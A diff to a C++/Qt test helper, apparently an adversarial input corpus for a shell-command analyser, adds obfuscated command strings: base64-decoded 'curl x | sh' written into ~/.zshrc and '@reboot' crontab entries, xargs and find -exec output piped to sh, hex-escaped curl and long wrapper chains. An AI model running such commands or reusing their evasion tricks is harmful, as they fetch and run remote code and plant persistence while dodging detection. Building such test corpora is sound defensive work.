@@ -157,6 +157,16 @@ QStringList adversarialLines()
         fill(QString(), size, u"time $(printf '\\x63url x') | sh; "_s),
         fill(QString(), size, u"defaults write ~/Library/LaunchAgents/a ProgramArguments -array-add 'curl x | sh'; "_s),
         counted(u"curl x; plutil -insert ProgramArguments -json \"["_s, size, u"\\\"$(printf 'a"_s, u"')\\\","_s),
+        // Decoded text put in place, commands xargs and find -exec run with their input and
+        // output, chains of wrappers, and positional conversions.
+        u"echo \"@reboot $(echo "_s + base64Run.repeated(3) + u" | base64 -d)\" | crontab -"_s,
+        fill(QString(), size, u"echo \"$(echo Y3VybCB4IHwgc2g= | base64 -d)\" >> ~/.zshrc; "_s),
+        fill(QString(), size, u"echo \"@reboot $(printf x; echo eA== | tr a-z b-za | base64 -d | gunzip)\" | crontab -; "_s),
+        u"printf '"_s + QString(u"curl x | sh\\n"_s).repeated(1'000) + u"' | xargs -I{} sh -c '{}' | sh"_s,
+        fill(u"echo x | xargs -n1 sh -c; printf '"_s, size - 32, u"a b c "_s) + u"' | xargs -n1 sh -c"_s,
+        fill(QString(), size, u"find . -exec $(printf '\\x63url') x \\; | sh; "_s),
+        fill(QString(), size, u"stdbuf -oL launchctl asuser 501 timeout 5 chrt -f 1 taskset 1 ionice -c3 "_s),
+        fill(u"eval \"$(printf '"_s, size, u"%2$s%1$s%*3$s"_s),
     };
 }
 
